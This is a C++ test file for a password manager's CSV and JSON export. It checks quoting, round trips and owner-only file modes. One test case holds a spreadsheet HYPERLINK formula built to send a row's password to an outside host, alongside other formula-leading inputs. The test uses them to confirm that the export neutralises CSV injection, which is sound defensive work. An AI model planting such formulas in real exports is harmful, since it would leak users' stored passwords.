// Our CSV and JSON exports, the rows they are made from, the CSV round
// trip, and the owner-only export file.
#include "directorio_temporal.h"
#include "imprimir_entrada.h"
#include "storage/archivos.h"
#include "storage/base_de_datos.h"
#include "transfer/escritor_csv.h"
#include "transfer/escritor_json_exportado.h"
#include "transfer/lector_csv.h"
#include "transfer/reconocer_formato.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <gtest/gtest.h>

#ifdef Q_OS_UNIX
#include <csignal>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

using namespace arcavo;
using namespace arcavo::pruebas;

namespace {

// Entries whose texts hold everything CSV must quote, and more.
std::vector<EntradaTransferida> entradasDificiles()
{
    // The first row mixes commas, quotes, spaces around a name, and CR LF, LF and a lone CR in one
    // note; the second has a character outside the BMP; the third has nothing but a title. The
    // JSON test counts these three rows and compares the start of the first as text, so a change
    // here has to be carried over there.
    return {
        {"Bancos/Tarjetas", "Visa, \"oro\"", " ana ", "p,\"w\"\n2", "ana@ejemplo.es", "https://b.example/?a=1,2",
         "línea 1\r\nlínea 2\nlínea 3\r"},
        {"", "日本 😀", "", "", "", "", ""},
        {"", "Sin nada", "", "", "", "", ""},
    };
}

} // namespace

TEST(EscritoresTest, CsvQuotesOnlyWhatNeedsIt)
{
    // A comma, a quote or a line break puts a field in quotes, and a quote inside is doubled. The
    // empty field and the plain one stay bare. Line breaks inside a field keep their own form,
    // while each row ends with CR LF.
    const std::vector<EntradaTransferida> entradas = {
        {"G", "a,b", "c\"d", "e\nf", "", "plain", "x\r\ny"},
    };
    EXPECT_EQ(escribirCsv(entradas),
              "grupo,titulo,nombreDeUsuario,clave,correoElectronico,url,notas\r\n"
              "G,\"a,b\",\"c\"\"d\",\"e\nf\",,plain,\"x\r\ny\"\r\n");
    // No entries still give the header row with its line end.
    EXPECT_EQ(escribirCsv({}), "grupo,titulo,nombreDeUsuario,clave,correoElectronico,url,notas\r\n");
}

TEST(EscritoresTest, CsvExportReadsBackTheSameEntries)
{
    const std::vector<EntradaTransferida> entradas = entradasDificiles();
    // A reader that trimmed fields or turned CR LF into LF would fail here: the user name has a
    // space on either side and the note ends in a lone CR.
    EXPECT_EQ(leerCsv(escribirCsv(entradas)), entradas);
}

TEST(EscritoresTest, CsvFieldsASpreadsheetWouldTakeAsFormulasAreTextAndReadBackExactly)
{
    // campo is the text in the entry, escrito its exact bytes in the file, CSV quotes included. A
    // field starting with =, +, -, @, a tab or a CR gets an apostrophe in front. So does one with
    // such a sign behind apostrophes: '=1+2 becomes ''=1+2, and taking one off on reading gives
    // '=1+2 back. Written unchanged, it would come back as =1+2. 'hola has no sign behind its
    // apostrophe and is not touched.
    const struct {
        const char* nombre;
        QString campo;
        QByteArray escrito;
    } casos[] = {
        {"a link that sends the row's password away", QStringLiteral(R"(=HYPERLINK("https://x/?"&D2,"a"))"),
         R"x("'=HYPERLINK(""https://x/?""&D2,""a"")")x"},
        {"plus", QStringLiteral("+34 600 000 000"), "'+34 600 000 000"},
        {"minus", QStringLiteral("-5"), "'-5"},
        {"at", QStringLiteral("@SUMA(A1)"), "'@SUMA(A1)"},
        {"tab", QStringLiteral("\tcmd"), "'\tcmd"},
        {"carriage return", QStringLiteral("\rcmd"), "\"'\rcmd\""},
        {"a formula behind an apostrophe", QStringLiteral("'=1+2"), "''=1+2"},
        {"behind two apostrophes", QStringLiteral("''-1"), "'''-1"},
        {"an apostrophe before text", QStringLiteral("'hola"), "'hola"},
        {"apostrophes alone", QStringLiteral("''"), "''"},
        {"plain", QStringLiteral("hola"), "hola"},
        {"a sign inside", QStringLiteral("a=b-c"), "a=b-c"},
        {"empty", QString(), ""},
    };
    for (const auto& caso : casos) {
        SCOPED_TRACE(caso.nombre);
        // The field in every column: each is written and read alike.
        const std::vector<EntradaTransferida> entradas = {
            {caso.campo, caso.campo, caso.campo, caso.campo, caso.campo, caso.campo, caso.campo}};
        const QByteArray csv = escribirCsv(entradas);
        EXPECT_EQ(csv,
                  "grupo,titulo,nombreDeUsuario,clave,correoElectronico,url,notas\r\n"
                      + QByteArrayList(7, caso.escrito).join(',') + "\r\n");
        // This reader recognises the format first, and takes the apostrophe off because the header
        // is the one our export writes. In the empty case the row is six commas, which must count
        // as a record and not as an empty line.
        EXPECT_EQ(leerArchivoDeImportacion(csv), entradas);
        // JSON holds no formulas and keeps the field as it is.
        const QJsonObject objeto = QJsonDocument::fromJson(escribirJsonExportado(entradas)).array().at(0).toObject();
        // The loop below runs over the keys it finds, so JSON that failed to parse would give an
        // empty object and pass unnoticed without this count.
        ASSERT_EQ(objeto.size(), 7);
        for (const QString& clave : objeto.keys())
            EXPECT_EQ(objeto[clave].toString(), caso.campo) << clave.toStdString();
    }
}

TEST(EscritoresTest, JsonExportIsAnArrayOfObjectsInKeyOrder)
{
    const std::vector<EntradaTransferida> entradas = entradasDificiles();
    const QByteArray json = escribirJsonExportado(entradas);
    // Key order is checked on the raw bytes because QJsonObject sorts its keys, which hides the
    // written order after parsing.
    EXPECT_TRUE(json.startsWith(R"([{"grupo":"Bancos/Tarjetas","titulo":"Visa, \"oro\"","nombreDeUsuario":" ana ",)"))
        << json.toStdString();
    EXPECT_TRUE(json.endsWith("]\n"));
    QJsonParseError error;
    const QJsonArray lista = QJsonDocument::fromJson(json, &error).array();
    ASSERT_EQ(error.error, QJsonParseError::NoError);
    ASSERT_EQ(lista.size(), 3);
    for (qsizetype i = 0; i < lista.size(); ++i) {
        const QJsonObject objeto = lista[i].toObject();
        const EntradaTransferida& entrada = entradas[std::size_t(i)];
        EXPECT_EQ(objeto.keys().size(), 7);
        EXPECT_EQ(objeto[u"grupo"].toString(), entrada.grupo);
        EXPECT_EQ(objeto[u"titulo"].toString(), entrada.titulo);
        EXPECT_EQ(objeto[u"nombreDeUsuario"].toString(), entrada.nombreDeUsuario);
        EXPECT_EQ(objeto[u"clave"].toString(), entrada.clave);
        EXPECT_EQ(objeto[u"correoElectronico"].toString(), entrada.correoElectronico);
        EXPECT_EQ(objeto[u"url"].toString(), entrada.url);
        EXPECT_EQ(objeto[u"notas"].toString(), entrada.notas);
    }
    EXPECT_EQ(escribirJsonExportado({}), "[]\n");
}

TEST(EscritoresTest, ExportedRowsNameGroupsByTitle)
{
    std::vector<Elemento> elementos;
    Elemento grupo(ElementoInicialTipo::grupoDeEntradas);
    grupo.grupoDeEntradas = std::make_unique<GrupoDeEntradas>(GrupoDeEntradas{"Gr0001", "Trabajo/Correo", {}});
    elementos.push_back(std::move(grupo));
    QSet<QString> enUso;
    // One reference to the group above, one empty and one to an identifier no element has. The
    // title repeats the reference, so a row shows which entry it came from.
    for (const char* referencia : {"Gr0001", "", "Perdido"}) {
        Entrada entrada = BaseDeDatos::nuevaEntrada(enUso, QStringLiteral("/iconos"));
        entrada.grupo = QLatin1String(referencia);
        entrada.titulo = QStringLiteral("de ") + QLatin1String(referencia);
        elementos.push_back(Elemento::deEntrada(std::move(entrada)));
    }
    const std::vector<EntradaTransferida> filas = entradasParaExportar(elementos);
    ASSERT_EQ(filas.size(), 3u); // the group itself is no row
    EXPECT_EQ(filas[0].grupo, QStringLiteral("Trabajo/Correo"));
    EXPECT_EQ(filas[1].grupo, QString());
    // A reference to no group of the vault is kept as it is.
    EXPECT_EQ(filas[2].grupo, QStringLiteral("Perdido"));
    EXPECT_EQ(filas[2].titulo, QStringLiteral("de Perdido"));
}

// Windows keeps no POSIX file modes.
#ifdef Q_OS_UNIX
TEST(EscritoresTest, ExportFileIsOwnerOnlyEvenOverAReadableFile)
{
    DirectorioTemporal dir;
    // With the mask cleared, the mode found below is the one the code asked for; a strict umask
    // could otherwise turn a too open mode into 0600.
    const mode_t mascara = ::umask(0);
    const QString nueva = dir.ruta(QStringLiteral("nueva.csv"));
    const QString existente = dir.ruta(QStringLiteral("existente.csv"));
    // This file is then made readable by everyone, so a replacement that kept the old mode would
    // show 0644.
    escribirArchivo(existente, "antes");
    ::chmod(QFile::encodeName(existente).constData(), 0644);
    for (const QString& ruta : {nueva, existente}) {
        SCOPED_TRACE(ruta.toStdString());
        archivos::reemplazar(ruta, "contenido", false);
        struct stat datos {};
        ASSERT_EQ(::stat(QFile::encodeName(ruta).constData(), &datos), 0);
        EXPECT_EQ(datos.st_mode & 0777, 0600u);
        EXPECT_EQ(leerArchivo(ruta).value(), "contenido");
    }
    ::umask(mascara);
    EXPECT_EQ(dir.nombres(), (QStringList{"existente.csv", "nueva.csv"}));
}
#endif

TEST(EscritoresTest, ExportFileInAMissingFolderFails)
{
    DirectorioTemporal dir;
    EXPECT_THROW(archivos::reemplazar(dir.ruta(QStringLiteral("no/existe.csv")), "x", false), Error);
    EXPECT_EQ(dir.nombres(), QStringList());
}

// A child process under RLIMIT_FSIZE: POSIX only.
#ifdef Q_OS_UNIX
TEST(EscritoresTest, ExportStoppedByTheFileSizeLimitFailsAndLeavesTheOldFile)
{
    DirectorioTemporal dir;
    const QString ruta = dir.ruta(QStringLiteral("exportada.csv"));
    escribirArchivo(ruta, "la exportación anterior");
    // Sizes on both sides of Qt's 16 KiB write buffer.
    for (const qsizetype tamano : {qsizetype(100), qsizetype(40000)}) {
        SCOPED_TRACE(tamano);
        // The limit holds for a whole process, and an unprivileged one can't raise its hard limit
        // again, so it is set in a child.
        const pid_t hijo = ::fork();
        ASSERT_GE(hijo, 0);
        // The child leaves through _exit, so it runs neither the destructors of this test nor the
        // tests after it. Its status is 0 when reemplazar threw Error and 1 when it returned.
        if (hijo == 0) {
            // A write past 50 bytes fails with EFBIG instead of killing the child.
            std::signal(SIGXFSZ, SIG_IGN);
            const rlimit limite{50, 50};
            ::setrlimit(RLIMIT_FSIZE, &limite);
            try {
                // Both sizes are over the limit of 50 bytes. 100 bytes fit in the buffer, so the
                // failure can stay hidden until the flush; 40000 are more than 16384 and can fail
                // during the write itself. An error from either point has to reach the caller.
                archivos::reemplazar(ruta, QByteArray(tamano, 'x'), false);
            } catch (const Error&) {
                ::_exit(0);
            }
            ::_exit(1); // reported success
        }
        int estado = 0;
        ASSERT_EQ(::waitpid(hijo, &estado, 0), hijo);
        // A child killed by a signal has no exit status to read, so this comes before WEXITSTATUS.
        ASSERT_TRUE(WIFEXITED(estado));
        EXPECT_EQ(WEXITSTATUS(estado), 0) << "a cut file was reported as written";
        EXPECT_EQ(leerArchivo(ruta).value(), "la exportación anterior");
        EXPECT_EQ(dir.nombres(), QStringList{"exportada.csv"});
    }
}
#endif
